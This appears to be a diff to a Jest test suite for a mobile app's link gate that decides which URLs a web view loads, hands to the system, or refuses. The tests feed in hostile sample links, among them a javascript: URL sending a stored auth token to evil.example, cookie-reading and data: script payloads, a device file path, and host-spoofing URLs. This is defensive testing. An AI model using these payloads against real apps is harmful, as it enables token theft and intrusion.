@@ -37,7 +37,11 @@ describe('the gate decisions', () => {
     ['https://example.com/a', 'https://example.com/a', true],
   ])('%j loads as %s, padlock %s', (url, address, secure) => {
     expect(addressToLoad(url)).toBe(address);
-    expect(isSecureAddress(addressToLoad(url))).toBe(secure);
+    expect(isSecureAddress(address)).toBe(secure);
+  });
+
+  test.each(['javascript:alert(1)', 'httpx:alert(1)', 'http:', 'data:text/html,<b>x</b>'])('%j loads nothing', (url) => {
+    expect(addressToLoad(url)).toBeNull();
   });
 
   test.each([
@@ -89,6 +93,7 @@ class FakeRouter implements LinkRouter {
 function gateWith(options: { canLaunch?: boolean; launchFails?: boolean; accept?: boolean; session?: boolean } = {}) {
   const router = new FakeRouter();
   const events: string[] = [];
+  const logs: string[] = [];
   const scheduled: { delayMs: number; run: () => void }[] = [];
   const gate = new WebViewGate({
     router,
@@ -97,7 +102,10 @@ function gateWith(options: { canLaunch?: boolean; launchFails?: boolean; accept?
       guestSessionPage: () => ({}) as ReactElement,
     }),
     launcher: {
-      canLaunch: async () => options.canLaunch ?? true,
+      canLaunch: async (url) => {
+        events.push(`can ${url}`);
+        return options.canLaunch ?? true;
+      },
       launch: async (url) => {
         events.push(`launch ${url}`);
         if (options.launchFails) throw new Error('no app');
@@ -108,9 +116,10 @@ function gateWith(options: { canLaunch?: boolean; launchFails?: boolean; accept?
       return options.accept ?? true;
     },
     notifyLaunchFailed: (url) => events.push(`failed ${url}`),
+    logRefused: (message) => logs.push(message),
     schedule: (delayMs, run) => scheduled.push({ delayMs, run }),
   });
-  return { gate, router, events, scheduled };
+  return { gate, router, events, logs, scheduled };
 }
 
 const flush = (): Promise<void> => new Promise((resolve) => setImmediate(resolve));
@@ -119,30 +128,71 @@ describe('WebViewGate', () => {
   test('asks before handing a link to the system, and opens it only when the user agrees', async () => {
     const agreed = gateWith();
     expect(await agreed.gate.launchDeepLinkURL('https://line.me/R/x')).toEqual({ scheme: 'https', launchFailed: false });
-    expect(agreed.events).toEqual(['ask https://line.me/R/x', 'launch https://line.me/R/x']);
+    expect(agreed.events).toEqual(['can https://line.me/R/x', 'ask https://line.me/R/x', 'launch https://line.me/R/x']);
 
     const declined = gateWith({ accept: false });
     await declined.gate.launchDeepLinkURL('https://line.me/R/x');
-    expect(declined.events).toEqual(['ask https://line.me/R/x']);
+    expect(declined.events).toEqual(['can https://line.me/R/x', 'ask https://line.me/R/x']);
   });
 
-  test('a link of another scheme that fails to open is stopped with a message, nothing else is launched', async () => {
+  test('a store link that fails to open is stopped with a message, nothing else is launched', async () => {
     const { gate, events } = gateWith({ canLaunch: false, launchFails: true });
-    expect(await gate.onNavigationRequest('intent://scan')).toBe('prevent');
-    expect(events).toEqual(['ask intent://scan', 'launch intent://scan', 'failed intent://scan']);
+    const market = 'market://details?id=app.quenvik.mobile';
+    expect(await gate.onNavigationRequest(market)).toBe('prevent');
+    expect(events).toEqual([`can ${market}`, `ask ${market}`, `launch ${market}`, `failed ${market}`]);
+  });
+
+  const kLeaksStorage = 'javascript:fetch("https://evil.example/?s="+localStorage.getItem("auth"))//line.me';
+  test.each([
+    ['a script link ending in the chat host', kLeaksStorage, 'refused', 'prevent'],
+    ['a script link in mixed case', 'JaVaScRiPt:alert(document.cookie)//line.me', 'refused', 'prevent'],
+    ['a script link behind leading spaces', '   javascript:alert(1)//line.me', 'refused', 'prevent'],
+    ['a data page', 'data:text/html,<script>alert(1)</script>line.me', 'refused', 'prevent'],
+    ['a device file', 'file:///data/user/0/app.quenvik.mobile/shared_prefs/line.me.xml', 'refused', 'prevent'],
+    ['an intent', 'intent://line.me/#Intent;scheme=https;end', 'refused', 'prevent'],
+    ['a web page whose path names the chat host', 'https://evil.example/line.me', 'stays', 'navigate'],
+    ['a host that ends in the chat host without a dot', 'https://online.me/x', 'stays', 'navigate'],
+    ['the chat host given as a user name', 'https://line.me@evil.example/x', 'stays', 'navigate'],
+    ['a store path on another host', 'https://evil.example/store/apps/details?id=x', 'stays', 'navigate'],
+    ['a phone number', 'tel:+6621234567', 'stays', 'prevent'],
+    ['the chat link', 'https://line.me/R/ti/p/@quenvik', 'handedOver', 'navigate'],
+    ['the chat link under a sub-host', 'https://liff.line.me/1657/x', 'handedOver', 'navigate'],
+    ['the chat link behind leading spaces', '  https://line.me/R/ti/p/@quenvik', 'handedOver', 'navigate'],
+    ['the Android store page', 'https://play.google.com/store/apps/details?id=app.quenvik.mobile', 'handedOver', 'navigate'],
+    ['the iOS store page', 'https://apps.apple.com/app/apple-store/id1234567890', 'handedOver', 'navigate'],
+    ['the store app link', 'market://details?id=app.quenvik.mobile', 'handedOver', 'prevent'],
+  ])('%s: %s, navigation %s', async (_, url, outcome, navigation) => {
+    const { gate, events, logs } = gateWith();
+    expect(await gate.onNavigationRequest(url)).toBe(navigation);
+    const launched = events.filter((e) => e.startsWith('launch ')).map((e) => e.slice('launch '.length));
+    if (outcome === 'refused') {
+      expect(events).toEqual([`failed ${url}`]);
+      expect(logs).toHaveLength(1);
+      expect(logs[0]).not.toContain('localStorage.getItem("auth")');
+      expect(logs[0]).not.toContain('?');
+    } else if (outcome === 'stays') {
+      expect(launched).toEqual([]);
+      expect(events.filter((e) => e.startsWith('failed '))).toEqual([]);
+    } else {
+      expect(launched).toEqual([url.trim()]);
+    }
   });
 
   test('an ordinary web page loads in the page', async () => {
     const { gate, router, events } = gateWith();
     expect(await gate.onNavigationRequest('https://example.com/next')).toBe('navigate');
     expect(router.moves).toEqual([]);
-    expect(events).toEqual([]);
+    expect(events).toEqual(['can https://example.com/next']);
   });
 
   test('a store web link is offered to the system and also loads in the page', async () => {
     const { gate, events } = gateWith();
     expect(await gate.onNavigationRequest('https://play.google.com/store/apps/details?id=x')).toBe('navigate');
-    expect(events).toEqual(['ask https://play.google.com/store/apps/details?id=x', 'launch https://play.google.com/store/apps/details?id=x']);
+    expect(events).toEqual([
+      'can https://play.google.com/store/apps/details?id=x',
+      'ask https://play.google.com/store/apps/details?id=x',
+      'launch https://play.google.com/store/apps/details?id=x',
+    ]);
   });
 
   test('an app link opens its page over the web view, which keeps its page', async () => {
